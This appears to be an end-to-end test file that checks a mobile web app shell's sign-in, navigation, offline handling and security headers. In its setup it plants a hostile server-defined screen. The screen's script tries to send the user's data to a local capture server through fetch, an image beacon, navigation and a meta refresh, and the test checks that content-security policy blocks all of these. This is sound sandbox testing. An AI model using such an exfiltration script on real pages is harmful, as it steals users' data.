import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startE2E, type E2E } from './harness.js';
import { DEMO_USER, openFromDrawer, signIn } from './signIn.js';

// The shell in Chromium on a phone-sized page, as one signed-in user moves through it: sign-in
// with one overlay and one page at a time, the tab title, Back from the first report, addresses
// typed by hand, drawer entries as links, a page without a header of its own, a failed read while
// offline, a hostile server-defined screen, the app shell's security headers, and on a wide screen
// drawer entries tapped faster than pages animate in.

const ROWS = '#openSalesOrdersGrid > .tabulator-tableholder > .tabulator-table > .tabulator-row';
const SERVER_SCREEN = 'components/zav/serverHello.html';

let e2e: E2E;
let context: BrowserContext;
let page: Page;
/** Requests that reached the outside address a hostile screen tries to send data to. */
const leaked: string[] = [];
let leakServer: http.Server;
let leakUrl: string;
/** Session-data requests of the platform (each one is a run of the start-up). */
let sessionStarts = 0;

// Watches, from the first script of the page on, how many loading overlays are presented, the
// most pages shown at once, and the content-policy refusals of the app's own document.
const WATCH = () => {
  if (window !== window.top) return;
  const w = window as unknown as { zavWatch: { overlays: number; maxPages: number; violations: string[] } };
  w.zavWatch = { overlays: 0, maxPages: 0, violations: [] };
  document.addEventListener('ionLoadingDidPresent', () => w.zavWatch.overlays++);
  document.addEventListener('securitypolicyviolation', (e) =>
    w.zavWatch.violations.push(`${e.violatedDirective} ${e.blockedURI}`),
  );
  const sample = () => {
    const shown = [...document.querySelectorAll('ion-router-outlet > .ion-page')].filter((p) => {
      if (p.classList.contains('ion-page-hidden')) return false;
      const s = getComputedStyle(p);
      return s.display !== 'none' && s.visibility !== 'hidden' && Number(s.opacity) > 0;
    }).length;
    w.zavWatch.maxPages = Math.max(w.zavWatch.maxPages, shown);
    requestAnimationFrame(sample);
  };
  requestAnimationFrame(sample);
};

const watch = () =>
  page.evaluate(
    () =>
      (window as unknown as { zavWatch: { overlays: number; maxPages: number; violations: string[] } })
        .zavWatch,
  );

beforeAll(async () => {
  leakServer = http.createServer((req, res) => {
    leaked.push(req.url ?? '');
    res.end('ok');
  });
  await new Promise<void>((r) => leakServer.listen(0, '127.0.0.1', r));
  leakUrl = `http://127.0.0.1:${(leakServer.address() as AddressInfo).port}`;

  e2e = await startE2E();
  // A server-defined screen in the demo user's menu that greets the user and then tries every way
  // out it can think of with what it was given.
  const db = e2e.platform;
  const header = (await db.get<{ h: string }>(`SELECT MenuHeaders_Id AS h FROM MenuItems WHERE Href = ?`, [
    'components/zav/openSalesOrdersView.html',
  ]))!;
  const script = `
    var u = window.zav.user || {};
    document.getElementById('hello').textContent = 'Γεια ' + (u.DisplayName || '');
    document.getElementById('keys').textContent = Object.keys(u).sort().join(',');
    window.zav.post({ type: 'setTitle', text: 'Καλωσόρισμα' });
    var data = encodeURIComponent(JSON.stringify(u));
    try { fetch('${'LEAK'}/fetch?' + data).catch(function () {}); } catch (e) {}
    try { new Image().src = '${'LEAK'}/img?' + data; } catch (e) {}
    setTimeout(function () { location.href = '${'LEAK'}/nav?' + data; }, 300);
  `;
  await db.run(
    `INSERT INTO MenuDatas (Id, Name, ViewData, JsData) VALUES ('5e0d0000-0000-4000-8000-000000000001', 'Hello', ?, ?)`,
    [
      '<h1 id="hello"></h1><p id="keys"></p><meta http-equiv="refresh" content="1;url=LEAK/meta">'.replace(
        'LEAK',
        leakUrl,
      ),
      script.replaceAll('LEAK', leakUrl),
    ],
  );
  await db.run(
    `INSERT INTO MenuItems (Id, Title, Icon, Href, Sort, MenuData_Id, MenuHeaders_Id)
     VALUES ('3e0e0000-0000-4000-8000-0000000009f1', 'Καλωσόρισμα', 'zav-report', ?, 999, '5e0d0000-0000-4000-8000-000000000001', ?)`,
    [SERVER_SCREEN, header.h],
  );

  ({ context, page } = await e2e.newPage({ width: 390, height: 844 }));
  await context.addInitScript(WATCH);
  page.on('request', (r) => {
    if (/\/odata-v4\/.*UserData|userdata/i.test(r.url())) sessionStarts++;
  });
});

afterAll(async () => {
  await e2e?.close();
  await new Promise((r) => leakServer?.close(r));
});

describe('the shell on a phone', () => {
  it('signs in with one overlay and one page at a time, and the tab title follows the screen', async () => {
    await page.goto(e2e.url);
    await page.waitForSelector('.zav-signin-form', { timeout: 30000 });
    // From the tap on "Είσοδος" on (the sign-in page's own check at start is over by now).
    await page.waitForTimeout(500);
    await page.evaluate(() => {
      const w = (window as unknown as { zavWatch: { overlays: number; maxPages: number } }).zavWatch;
      w.overlays = 0;
      w.maxPages = 0;
    });
    await page.fill('.zav-signin-form input[type=email]', DEMO_USER.email);
    await page.fill('.zav-signin-form input[type=password]', DEMO_USER.password);
    await page.click('.zav-signin');
    await expect.poll(() => page.locator(ROWS).count(), { timeout: 20000 }).toBeGreaterThan(0);
    await page.waitForTimeout(500);
    const seen = await watch();
    expect(seen.overlays).toBe(1);
    expect(seen.maxPages).toBe(1);
    await expect.poll(() => page.title()).toBe('Παραγγελίες πελατών');
  });

  it('Back from the first report does not start the session again, and the report keeps its rows', async () => {
    const startsBefore = sessionStarts;
    const url = page.url();
    await page.goBack().catch(() => undefined);
    await page.waitForTimeout(1500);
    expect(page.url().includes('components/home/')).toBe(false);
    expect(sessionStarts).toBe(startsBefore);
    if (page.url() !== url) await page.goto(url);
    await expect.poll(() => page.locator(ROWS).count(), { timeout: 15000 }).toBeGreaterThan(0);
  });

  it('renders every address typed by hand, through the guard, with its title', async () => {
    const typed = async (route: string, title: string) => {
      await page.evaluate((r) => (location.hash = r), '#/' + route);
      await page
        .locator('#zav-main ion-title:visible', { hasText: title })
        .first()
        .waitFor({ timeout: 15000 });
      await expect.poll(() => page.title()).toBe(title);
    };
    await typed('components/about/view.html', 'Σχετικά');
    // Two pages not built yet, one after the other: the second replaces the first on screen.
    await typed('components/zav/turnOverChartsView.html', 'Τζίρος ανά οικογένεια');
    await typed('components/platform/admin/view.html', 'Administration');
    // A page that draws no header of its own still has the way to the menu.
    await page.locator('#zav-main ion-menu-button:visible').first().waitFor();
    await typed('components/settings/view.html', 'Γενικά');
  });

  it('draws drawer entries as links a keyboard reaches and a new tab opens', async () => {
    await page.locator('ion-menu-button:visible').first().click();
    const entry = page
      .locator('ion-menu .zav-drawer-item', { hasText: 'Ανοικτές παραγγελίες πελατών' })
      .first();
    await entry.waitFor({ state: 'visible' });
    // Once the drawer has finished opening (a tap during its animation is not taken).
    await page.waitForTimeout(500);
    const anchor = entry.locator('a');
    expect(await anchor.getAttribute('href')).toBe('#/components/zav/openSalesOrdersView.html');
    await anchor.focus();
    await page.keyboard.press('Enter');
    await page.waitForURL(/openSalesOrdersView\.html/, { timeout: 15000 });
    // The drawer over the phone's screen gives way to the page.
    await expect
      .poll(() =>
        page.locator('ion-menu').evaluate((m) => (m as unknown as { isOpen(): Promise<boolean> }).isOpen()),
      )
      .toBe(false);
    await page
      .locator('ion-menu')
      .waitFor({ state: 'hidden', timeout: 5000 })
      .catch(() => undefined);
    await expect.poll(() => page.locator(ROWS).count(), { timeout: 15000 }).toBeGreaterThan(0);
  });

  it('opens a server-defined screen that gets the user’s name only and cannot send anything out', async () => {
    await openFromDrawer(page, 'Καλωσόρισμα');
    const frame = page.frameLocator('iframe.zav-server-screen');
    await expect.poll(() => frame.locator('#hello').textContent(), { timeout: 15000 }).toMatch(/^Γεια \S/);
    expect(await frame.locator('#keys').textContent()).toBe('DisplayName');
    await page.waitForTimeout(2000);
    expect(leaked).toEqual([]);
    // Its own navigation away was refused: the frame shows the browser's refusal, not the address.
    expect(page.frames().some((f) => f.url().startsWith(leakUrl))).toBe(false);
  });

  it('keeps the rows of a failed read offline, says the read failed and shows the offline state', async () => {
    await openFromDrawer(page, 'Ανοικτές παραγγελίες πελατών');
    await expect.poll(() => page.locator(ROWS).count(), { timeout: 15000 }).toBeGreaterThan(0);
    const before = await page.locator(ROWS).count();
    await context.setOffline(true);
    try {
      await page.locator('.zav-offline').waitFor({ state: 'visible', timeout: 5000 });
      await page.locator('.zav-overflow-button:visible').first().click();
      await page.locator('ion-popover ion-item[data-button-id="refresh"]').click();
      await page.locator('ion-toast.zav-notice').waitFor({ state: 'visible', timeout: 10000 });
      expect(await page.locator(ROWS).count()).toBe(before);
    } finally {
      await context.setOffline(false);
    }
    await page.locator('.zav-offline').waitFor({ state: 'detached', timeout: 5000 });
  });

  it('serves the app shell with its security headers, and the app breaks none of them', async () => {
    const reply = await fetch(e2e.url + '/');
    const csp = reply.headers.get('content-security-policy') ?? '';
    expect(csp).toContain("frame-ancestors 'none'");
    expect(csp).toContain("frame-src 'self'");
    expect(csp).toContain("script-src 'self'");
    for (const origin of [e2e.product.connection.externalUrl, e2e.product.connection.localUrl])
      expect(csp).toContain(new URL(origin).origin);
    expect(reply.headers.get('x-content-type-options')).toBe('nosniff');
    expect(reply.headers.get('referrer-policy')).toBe('no-referrer');
    expect(reply.headers.get('permissions-policy')).toContain('microphone=()');
    expect(reply.headers.get('strict-transport-security')).toBeNull();
    // Only the hostile screen's attempts were refused, nothing the app itself needs.
    expect((await watch()).violations.filter((v) => !v.includes(leakUrl))).toEqual([]);
  });
});

describe('the shell on a wide screen', () => {
  it('shows the last of several drawer entries tapped while a page is still coming in, and only it', async () => {
    const wide = await e2e.newPage({ width: 1280, height: 800 });
    try {
      await signIn(wide.page, e2e);
      const shown = () =>
        wide.page.$$eval('ion-router-outlet > .ion-page:not(.ion-page-hidden)', (ps) => ps.map((p) => p.id));
      // The drawer sits beside the page: each entry is tapped as soon as the one before has
      // changed the address, while its page is still animating in.
      for (const entry of ['Γραφήματα υπολοίπων', 'Σύνοψη υπολοίπων', 'Γραφήματα υπολοίπων'])
        await openFromDrawer(wide.page, entry);
      await expect.poll(shown, { timeout: 15000 }).toEqual(['balance-charts']);
      await wide.page.waitForTimeout(1000);
      expect(await shown()).toEqual(['balance-charts']);
      expect(wide.page.url()).toContain('balanceChartsView.html');
    } finally {
      await wide.context.close();
    }
  });
});
